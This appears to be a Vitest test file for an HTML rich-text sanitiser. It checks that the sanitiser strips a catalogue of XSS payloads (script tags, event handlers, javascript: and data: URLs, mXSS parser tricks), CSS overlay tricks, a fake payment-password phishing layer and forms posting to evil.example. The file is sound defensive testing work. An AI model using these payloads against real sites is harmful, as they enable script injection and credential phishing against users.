// @vitest-environment jsdom
// The sanitiser runs on a standards DOM here (the real browser check is the
// hostile-notice journey).
import { describe, expect, it } from 'vitest'
import { ATTRS, TAGS, conforms, isLinkAddress, isPictureAddress, sanitizeRichText } from '../../../shared/rich-text'
import { AGREEMENT, HELP, POLICY } from '../../../service/src/areas/info/content'

/** The sanitised HTML parsed again, to look at what survived. */
function parsed(html: string): HTMLElement {
  // The box stays detached from the page, and scripts inserted through innerHTML do not run.
  // Parsing the output again checks the elements and attributes a browser would build, not the
  // look of the string.
  const box = document.createElement('div')
  box.innerHTML = sanitizeRichText(html)
  return box
}

describe('rich-text sanitiser', () => {
  // The third column is a selector that must match nothing afterwards. Where it lists several
  // parts, such as "svg, [onload]", the element and its handler must both be gone.
  it.each([
    ['script tag', '<p>a</p><script>window.__x = 1</script>', 'script'],
    ['script in upper case', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT>', 'script'],
    ['onerror handler', '<img src="x" onerror="window.__x = 1">', '[onerror]'],
    ['onclick on formatting', '<b onclick="window.__x = 1">b</b>', '[onclick]'],
    ['svg onload', '<svg onload="window.__x = 1"><circle r="4"/></svg>', 'svg, [onload]'],
    ['iframe', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
    ['iframe with javascript src', '<iframe src="javascript:alert(1)"></iframe>', 'iframe'],
    ['form and input', '<form action="https://evil.example/"><input name="p"><button>go</button></form>', 'form, input, button'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">', 'object, embed'],
    ['style element', '<style>body { display: none }</style><p>x</p>', 'style'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta'],
    ['base element', '<base href="https://evil.example/">', 'base'],
    ['details ontoggle', '<details open ontoggle="window.__x = 1">x</details>', 'details, [ontoggle]'],
    ['math with handler', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', 'math'],
    ['class that borrows the app styles', '<div class="van-overlay tv-page">x</div>', '[class]'],
    ['id that clobbers a global', '<img id="location" name="cookie" src="https://a.example/x.png">', '[id], [name]'],
    ['data attribute', '<p data-v-app="1">x</p>', '[data-v-app]'],
  ])('%s is removed', (_name, html, selector) => {
    const box = parsed(html)
    expect(box.querySelectorAll(selector).length).toBe(0)
  })

  // The words of a link are content and stay; just the address goes. The entity &#x09; decodes to
  // a tab inside "javascript:", which URL parsers ignore, so the address must be judged after
  // decoding. Relative addresses are dropped from links too.
  it.each([
    ['javascript: link', '<a href="javascript:alert(1)">x</a>'],
    ['JavaScript: with entities', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
    ['data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">x</a>'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">x</a>'],
    ['relative link', '<a href="/api/User/userback">x</a>'],
  ])('%s keeps its text without an address', (_name, html) => {
    const a = parsed(html).querySelector('a')!
    expect(a.textContent).toBe('x')
    expect(a.hasAttribute('href')).toBe(false)
  })

  it.each([
    ['javascript: picture', '<img src="javascript:alert(1)">'],
    ['data: picture', '<img src="data:image/svg+xml,&lt;svg onload=alert(1)&gt;">'],
    ['picture with a bare name', '<img src="x">'],
  ])('%s loses its address', (_name, html) => {
    // Passes whether the sanitiser drops the whole picture or just its src, because a missing
    // element and a missing attribute both end up as null.
    expect(parsed(html).querySelector('img')?.getAttribute('src') ?? null).toBeNull()
  })

  // Styles are filtered one declaration at a time, so a refused position does not take a permitted
  // background-color with it. The background shorthand is dropped even for plain red, while
  // background-color: red stays. Values are checked as well: 18px is kept and 999px is not, and
  // !important is cut off its declaration.
  it.each([
    ['position: fixed; inset: 0; z-index: 9999; background: red', ''],
    ['position: fixed; inset: 0; background-color: red', 'background-color: red'],
    ['position:absolute;top:0;left:0;width:100vw;height:100vh', ''],
    ['color: #e3985f; font-weight: bold; text-align: center', 'color: #e3985f; font-weight: bold; text-align: center'],
    ['background: url(https://evil.example/a.png)', ''],
    ['background-color: expression(alert(1))', ''],
    ['color: var(--tv-accent)', ''],
    ['font-size: 999px', ''],
    ['font-size: 18px', 'font-size: 18px'],
    ['transform: scale(50); margin-top: -9999px', ''],
    ['color: red !important', 'color: red'],
  ])('style %j keeps only %j', (style, kept) => {
    // The style goes between double quotes, so a row added to the table must not contain a double
    // quote itself.
    const p = parsed(`<p style="${style}">x</p>`).querySelector('p')!
    // A style attribute that is absent and one that is empty both count as nothing kept.
    expect(p.getAttribute('style') ?? '').toBe(kept)
  })

  it('keeps formatting, lists, tables, pictures and http(s) links', () => {
    const box = parsed(
      '<h3>标题</h3><p><b>粗</b><i>斜</i><u>下划线</u><br></p><ol><li>一</li></ol><ul><li>二</li></ul>' +
        '<table><thead><tr><th colspan="2">表头</th></tr></thead><tbody><tr><td>甲</td><td>乙</td></tr></tbody></table>' +
        '<img src="https://cdn.example/a.png" alt="图" width="1200"><img src="/oss/uploads/2026/12/a.png">' +
        '<a href="https://example.org/page?a=1&amp;b=2" target="_blank">链接</a>',
    )
    // The second argument to expect names the tag in the failure message, which a bare null check
    // in a loop would not reveal.
    for (const tag of ['h3', 'b', 'i', 'u', 'br', 'ol', 'ul', 'li', 'table', 'th', 'td']) expect(box.querySelector(tag), tag).not.toBeNull()
    expect(box.querySelector('th')!.getAttribute('colspan')).toBe('2')
    // Checks the order as well as the addresses: both the full https address and the one starting
    // at the site root survive.
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual(['https://cdn.example/a.png', '/oss/uploads/2026/12/a.png'])
    const a = box.querySelector('a')!
    // The source has &amp;amp; in the query, and reading the attribute back gives a plain
    // ampersand, so the address was not escaped twice.
    expect(a.getAttribute('href')).toBe('https://example.org/page?a=1&b=2')
    expect(a.hasAttribute('target')).toBe(false)
  })

  // Missing values become an empty string instead of the words "undefined" or "null", while a
  // number is turned into its text.
  it.each([[undefined, ''], [null, ''], ['', ''], [12, '12']])('%j gives %j', (input, out) => {
    expect(sanitizeRichText(input)).toBe(out)
  })

  // Pictures accept more than links do. An address starting with // or / may load a picture, but a
  // link must spell out http or https. A bare name such as x.png is refused for both.
  it.each([
    ['https://a.example/x', true, true],
    ['http://a.example/x', true, true],
    ['//a.example/x.png', true, false],
    ['/oss/x.png', true, false],
    ['javascript:alert(1)', false, false],
    ['data:image/png;base64,AAAA', false, false],
    ['x.png', false, false],
    ['', false, false],
  ])('%j: picture %s, link %s', (address, picture, link) => {
    expect(isPictureAddress(address)).toBe(picture)
    expect(isLinkAddress(address)).toBe(link)
  })

  // conforms gives a verdict on finished markup and repairs nothing, so one bad element fails the
  // whole string even beside a good paragraph. The first row shows that loading and rel are
  // accepted attributes.
  it.each([
    ['<p style="color: red">a</p><img src="https://a.example/x.png" loading="lazy"><a href="https://a.example/" rel="noopener noreferrer">x</a>', true],
    ['<p>a</p><script>1</script>', false],
    ['<img src="x" onerror="alert(1)">', false],
    ['<a href="javascript:alert(1)">x</a>', false],
    ['<p style="position: fixed">x</p>', false],
    ['<div class="tv-page">x</div>', false],
  ])('the second look at %j passes: %s', (html, ok) => {
    expect(conforms(html)).toBe(ok)
  })
})

// ---- hostile payloads, judged by what the result may hold at all ----

/** The phishing takeover: a page-wide style sheet, a fixed full-screen layer and a password form. */
const TAKEOVER =
  '<style>body{background:red!important}</style><div style="position:fixed;inset:0;z-index:99999;background:#0f0">…</div><form><input placeholder=请输入支付密码></form>'

const STYLE_WORDS = /position|z-index|inset|\btop\b|\bleft\b|\bright\b|\bbottom\b|transform|display|float|url\(|expression|important|var\(|\\|\/\*|behavior|binding|height/i

/** Every invariant of the allow-list over the sanitised result, with a message naming the node that breaks one. */
function breaches(html: string): string[] {
  const box = parsed(html)
  const out: string[] = []
  for (const el of Array.from(box.querySelectorAll('*'))) {
    const tag = el.tagName.toLowerCase()
    if (!TAGS.includes(tag)) out.push(`element ${tag}`)
    for (const a of Array.from(el.attributes)) {
      if (![...ATTRS, 'rel', 'loading'].includes(a.name)) out.push(`${tag}[${a.name}]`)
      if (a.name === 'style' && STYLE_WORDS.test(a.value)) out.push(`${tag} style ${a.value}`)
      if (a.name === 'href' && !/^https?:\/\/[^\s/]/i.test(a.value)) out.push(`${tag} href ${a.value}`)
      if (a.name === 'src' && !/^(https?:)?\/\/[^\s/]|^\/[^/\\]/i.test(a.value)) out.push(`${tag} src ${a.value}`)
    }
  }
  return out
}

describe('hostile payloads', () => {
  it.each([
    ['the full-screen takeover', TAKEOVER, ['请输入支付密码', 'background:red', '#0f0'], ['…']],
    // The payloads of the stored-notice journey.
    ['script', '<p>正文</p><script>window.__pwned = "script"</script>', ['__pwned'], ['正文']],
    ['onerror on a bare-named picture', '<img src="x" onerror="window.__pwned = \'onerror\'">', ['__pwned'], []],
    ['javascript: picture', '<img src="javascript:alert(\'img\')">', ['javascript'], []],
    ['javascript: link', '<a href="javascript:window.__pwned=\'link\'">javascript 链接</a>', ['__pwned'], ['javascript 链接']],
    ['data: link', '<a href="data:text/html,<script>alert(\'data\')</script>">data 链接</a>', ['alert', 'data:'], ['data 链接']],
    ['iframe with a javascript: source', '<iframe src="javascript:parent.__pwned=\'iframe\'"></iframe>', ['__pwned'], []],
    ['svg onload', '<svg onload="window.__pwned=\'svg\'"><circle r="5"/></svg>', ['__pwned'], []],
    ['details ontoggle', '<details open ontoggle="window.__pwned=\'toggle\'">x</details>', ['__pwned'], ['x']],
    ['a layer borrowing the app page class', '<div class="tv-page" style="position:fixed;inset:0;z-index:99999;background:red">盖住整个屏幕</div>', ['tv-page', 'fixed'], ['盖住整个屏幕']],
    // Positioning and layering through inline style.
    ['fixed with a huge z-index', '<p style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:2147483647">x</p>', ['fixed', 'z-index'], ['x']],
    ['absolute under upper case and spaces', '<p style="  POSITION : Absolute ; TOP:0 ">x</p>', ['bsolute'], ['x']],
    ['sticky', '<div style="position:sticky;top:0">x</div>', ['sticky'], ['x']],
    ['transform that moves a block', '<div style="transform:translateY(-100vh) scale(30)">x</div>', ['transform'], ['x']],
    ['negative margin that pulls a block up', '<div style="margin-top:-900px">x</div>', ['-900'], ['x']],
    ['a viewport-sized block', '<div style="width:100vw;height:100vh;background-color:red">x</div>', ['100v'], ['x']],
    ['display tricks', '<div style="display:contents">x</div><div style="display:block;float:left">y</div>', ['display', 'float'], ['x', 'y']],
    ['an escaped property name', '<p style="po\\73ition:fixed;z\\-index:9">x</p>', ['fixed'], ['x']],
    ['a comment inside the value', '<p style="color:red/**/;position:/**/fixed">x</p>', ['fixed'], ['x']],
    ['url() in a background', '<p style="background:url(https://evil.example/a.png);background-image:url(javascript:alert(1))">x</p>', ['url('], ['x']],
    ['expression() and bindings', '<p style="color:expression(alert(1));behavior:url(x.htc);-moz-binding:url(x.xml#x)">x</p>', ['expression', 'behavior', 'binding'], ['x']],
    ['important on a dropped property', '<p style="z-index:5!important;color:#333 !important">x</p>', ['z-index', 'important'], ['x']],
    // Forms and controls.
    ['select, textarea and buttons', '<select><option>选项</option></select><textarea>填写</textarea><button formaction="https://evil.example/">提交</button>', ['选项', '填写', '提交'], []],
    ['a picture input', '<input type="image" src="https://evil.example/x.png">', ['evil'], []],
    ['a form in a table cell', '<table><tr><td><form action="https://evil.example/"><input name="pwd" placeholder="密码"></form>格</td></tr></table>', ['evil', '密码'], ['格']],
    // Elements that act on the document.
    ['link to a style sheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>x</p>', ['evil'], ['x']],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/"><p>x</p>', ['evil'], ['x']],
    ['base address', '<base href="https://evil.example/"><a href="https://a.example/">a</a>', ['evil'], ['a']],
    // svg, math and parser tricks.
    ['style inside svg', '<svg><style>body{display:none}</style></svg><p>x</p>', ['display'], ['x']],
    ['svg link with xlink', '<svg><a xlink:href="javascript:alert(1)"><text>点</text></a></svg>', ['javascript'], []],
    ['form inside foreignObject', '<svg><foreignObject><form><input placeholder="密码"></form></foreignObject></svg>', ['密码'], []],
    ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', ['onerror', 'alert'], []],
    ['noscript attribute break-out', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>', ['onerror', 'alert'], []],
    ['template content', '<template><img src=x onerror=alert(1)></template><p>x</p>', ['onerror'], ['x']],
    // Addresses.
    ['srcset with a javascript: candidate', '<img src="https://a.example/x.png" srcset="javascript:alert(1) 1x, https://evil.example/y.png 2x">', ['srcset', 'evil'], []],
    ['picture source set', '<picture><source srcset="https://evil.example/y.png"><img src="https://a.example/x.png"></picture>', ['evil'], []],
    ['javascript: after a space', '<a href=" javascript:alert(1)">a</a>', ['javascript'], ['a']],
    ['javascript: spelled with an entity', '<a href="java&#115;cript:alert(1)">a</a>', ['alert'], ['a']],
    ['a protocol-relative link', '<a href="//evil.example/">a</a>', ['evil'], ['a']],
    ['a target that opens a new window', '<a href="https://a.example/" target="_top">a</a>', ['_top'], ['a']],
  ])('%s: nothing outside the allow-list', (_name, html, gone, kept) => {
    expect(breaches(html)).toEqual([])
    const out = sanitizeRichText(html)
    for (const g of gone) expect(out, g).not.toContain(g)
    const text = parsed(html).textContent ?? ''
    for (const k of kept) expect(text).toContain(k)
  })

  it('drops a picture whose address is not shown, and keeps the one beside it', () => {
    const box = parsed('<p>a<img src="javascript:alert(1)"><img src="data:image/png;base64,AAAA"><img src="x" onerror="alert(1)"><img src="/oss/a.png">b</p>')
    expect(Array.from(box.querySelectorAll('img')).map((i) => i.getAttribute('src'))).toEqual(['/oss/a.png'])
    expect(box.textContent).toBe('ab')
  })

  it('leaves the takeover nothing but its text', () => {
    expect(sanitizeRichText(TAKEOVER)).toBe('<div>…</div>')
  })

  it.each([
    ['line-height: 1.8; text-indent: 2em', 'line-height: 1.8; text-indent: 2em'],
    ['margin: 0 auto; padding: 8px 12px', 'margin: 0 auto; padding: 8px 12px'],
    ['margin-bottom: 12px; padding-left: 1em', 'margin-bottom: 12px; padding-left: 1em'],
    ['margin: 0 -20px', ''],
    ['padding: 500px', ''],
    ['width: 100%; max-width: 80%', 'width: 100%; max-width: 80%'],
    ['width: 200%', ''],
    ['width: 2000px', ''],
    ['font-size: 40px; font-size: 41px', 'font-size: 40px'],
    ['font-size: 4em', ''],
    ['line-height: 50', ''],
    ['background-color: rgb(255, 240, 240); color: hsl(20, 80%, 40%)', 'background-color: rgb(255, 240, 240); color: hsl(20, 80%, 40%)'],
    ['color: rgb(0, 0, 0) url(x)', ''],
    ['vertical-align: middle; text-decoration: underline dotted', 'vertical-align: middle; text-decoration: underline dotted'],
    ['inset: 0', ''],
    ['top: 0', ''],
    ['z-index: 1', ''],
  ])('style %j keeps %j', (style, kept) => {
    const p = parsed(`<p style="${style}">x</p>`).querySelector('p')!
    expect(p.getAttribute('style') ?? '').toBe(kept)
  })
})

describe('what the content in use keeps', () => {
  const seeded: [string, string][] = [
    ...HELP.flatMap((t) => t.entries.map((e) => [`help: ${e.title}`, e.content] as [string, string])),
    ['the user agreement', AGREEMENT],
    ['the privacy policy', POLICY],
  ]

  /** The element names in document order and the text: what a reader sees of the markup. */
  const shape = (html: string) => {
    const box = document.createElement('div')
    box.innerHTML = html
    return { tags: Array.from(box.querySelectorAll('*')).map((e) => e.tagName.toLowerCase()), text: box.textContent }
  }

  it.each(seeded)('%s survives whole', (_name, html) => {
    expect(shape(sanitizeRichText(html))).toEqual(shape(html))
  })

  it('keeps bold, colour, pictures, line breaks, lists and tables of a merchant note', () => {
    const note =
      '<p><b>注意</b>：<span style="color: #e8542e; font-weight: bold">必须收藏</span><br>第二行</p>' +
      '<p style="text-align: center"><img src="/oss/uploads/2027/01/a.png" alt="示例" style="width: 100%"></p>' +
      '<ul><li>一</li><li><strong>二</strong></li></ul><table><tr><th>项</th><td>值</td></tr></table>'
    const box = parsed(note)
    expect(box.querySelector('b')!.textContent).toBe('注意')
    expect(box.querySelector('span')!.getAttribute('style')).toBe('color: #e8542e; font-weight: bold')
    expect(box.querySelectorAll('br')).toHaveLength(1)
    expect(box.querySelector('p[style]')!.getAttribute('style')).toBe('text-align: center')
    expect(box.querySelector('img')!.getAttribute('src')).toBe('/oss/uploads/2027/01/a.png')
    expect(box.querySelector('img')!.getAttribute('style')).toBe('width: 100%')
    expect(Array.from(box.querySelectorAll('li')).map((l) => l.textContent)).toEqual(['一', '二'])
    expect(box.querySelector('td')!.textContent).toBe('值')
  })
})
